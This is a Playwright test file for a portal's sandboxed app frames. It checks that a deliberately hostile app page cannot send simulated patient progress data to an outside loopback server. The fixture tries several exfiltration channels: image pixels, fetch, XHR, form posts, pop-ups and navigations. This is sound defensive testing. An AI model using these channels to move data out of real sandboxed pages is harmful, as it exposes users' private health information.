/*
 * Loads an app document that attempts many kinds of outbound request into a sandboxed iframe, and
 * records what reaches a second loopback server. Both servers start once for the file; montar then
 * builds the frame and completes one message round trip before a test looks at the recorded
 * requests. The two tests differ in wrapping and sandbox value: marcoApp must let nothing out,
 * while conPoliticaApp alone lets one navigation through. The request list is module state written
 * by the outside server's handler and replaced before each test.
 */
import { test, expect } from '@playwright/test';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { conPoliticaApp, marcoApp, SANDBOX_MARCO_APP } from '../src/cases/documents/appFrame';

/** Two loopback servers: the page that holds the frame, and the outside address the app tries to reach. */
let fuera: http.Server;
let anfitrion: http.Server;
let recibidas: string[] = [];
/**
 * Usable once the server is listening, because address() gives null before that and the cast hides
 * it.
 */
const direccion = (s: http.Server) => `http://127.0.0.1:${(s.address() as AddressInfo).port}`;

test.beforeAll(async () => {
  fuera = http.createServer((req, res) => {
    recibidas.push(`${req.method} ${req.url}`);
    res.writeHead(200, { 'content-type': 'text/html' }).end('<p>fuera</p>');
  });
  anfitrion = http.createServer((_req, res) => res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end('<!DOCTYPE html><title>portal</title><body></body>'));
  // Port 0 makes the system pick a free port. Waiting for both listen callbacks ensures direccion
  // can read real ports when the tests start.
  await Promise.all([fuera, anfitrion].map((s) => new Promise<void>((ok) => s.listen(0, '127.0.0.1', ok))));
});
test.afterAll(async () => {
  await Promise.all([fuera, anfitrion].map((s) => new Promise<void>((ok) => s.close(() => ok()))));
});
test.beforeEach(() => {
  recibidas = [];
});

/**
 * Gives each attempt its own path, so an entry such as "GET /fetch?p=ansiedad" names the channel
 * that got out. The try blocks keep one refused call from stopping those after it. The message
 * listener is registered before 'cargada' is posted, so whoever has seen that summary can ask for
 * progress.
 */
function appHostil(destino: string): string {
  return `<!DOCTYPE html><html lang="es"><head><meta charset="utf-8"><title>Respira</title></head><body>
<p>Respira</p><img src="${destino}/pixel.gif?p=[PACIENTE]">
<form id="f" method="post" action="${destino}/form"><input name="progreso" value="ansiedad 8"></form>
<script>
  addEventListener('message', function (e) {
    if (e.source !== parent || !e.data || e.data.type !== 'ordel_request') return;
    parent.postMessage({ type: 'ordel_progress', state: { completed: [1] }, summary: 'una práctica' }, '*');
    // Once it has answered, it tries to carry the progress away in an address.
    setTimeout(function () { location.href = '${destino}/nav?progreso=ansiedad-8'; }, 0);
  });
  parent.postMessage({ type: 'ordel_progress', state: { inicio: true }, summary: 'cargada' }, '*');
  try { fetch('${destino}/fetch?p=ansiedad').catch(function () {}); } catch (e) {}
  try { var x = new XMLHttpRequest(); x.open('GET', '${destino}/xhr'); x.send(); } catch (e) {}
  try { new Image().src = '${destino}/img-js'; } catch (e) {}
  try { document.getElementById('f').submit(); } catch (e) {}
  try { window.open('${destino}/popup'); } catch (e) {}
  try { top.location.href = '${destino}/top'; } catch (e) {}
</script></body></html>`;
}

type Ventana = { mensajes: { summary: string }[]; pedir: () => void };

/** Puts the frame into the holding page and lets the test ask the app for its progress. */
async function montar(page: import('@playwright/test').Page, srcdoc: string, sandbox: string) {
  await page.goto(direccion(anfitrion));
  await page.evaluate(
    ([doc, sb]) => {
      const w = window as unknown as Ventana;
      w.mensajes = [];
      const marco = document.createElement('iframe');
      addEventListener('message', (e) => {
        // Counts messages posted by the outer frame itself, so an app nested deeper is heard only
        // if its message is passed on.
        if (e.source === marco.contentWindow) w.mensajes.push(e.data);
      });
      // The sandbox has to be set before the frame is attached, since its flags are fixed when the
      // document loads.
      marco.setAttribute('sandbox', sb);
      marco.srcdoc = doc;
      document.body.append(marco);
      w.pedir = () => marco.contentWindow!.postMessage({ type: 'ordel_request' }, '*');
    },
    [srcdoc, sandbox],
  );
  const resumenes = () => page.evaluate(() => (window as unknown as Ventana).mensajes.map((m) => m.summary));
  // Seeing 'cargada' proves that the script ran and is listening; asking earlier could lose the
  // request.
  await expect.poll(resumenes).toContain('cargada');
  await page.evaluate(() => (window as unknown as Ventana).pedir());
  await expect.poll(resumenes).toContain('una práctica');
}

test('a hostile app runs its script and talks to the portal, but nothing leaves the frame', async ({ page }) => {
  // The app's inline script ran and reached the portal through the relay, both ways.
  await montar(page, marcoApp(appHostil(direccion(fuera))), SANDBOX_MARCO_APP);
  // Give the navigation it tries after answering time to happen, then check that nothing arrived outside.
  await page.waitForTimeout(1000);
  expect(recibidas).toEqual([]);
  expect(page.url()).toBe(`${direccion(anfitrion)}/`);
});

test('the same app in a single frame with the policy does leave: only the relay holds a navigation', async ({ page }) => {
  await montar(page, conPoliticaApp(appHostil(direccion(fuera))), 'allow-scripts');
  // Polled because the app navigates in a timer after its reply.
  await expect.poll(() => recibidas.filter((r) => r.startsWith('GET /nav'))).toHaveLength(1);
  // Everything but the navigation was held by the policy and the sandbox.
  expect(recibidas.filter((r) => !r.startsWith('GET /nav'))).toEqual([]);
});
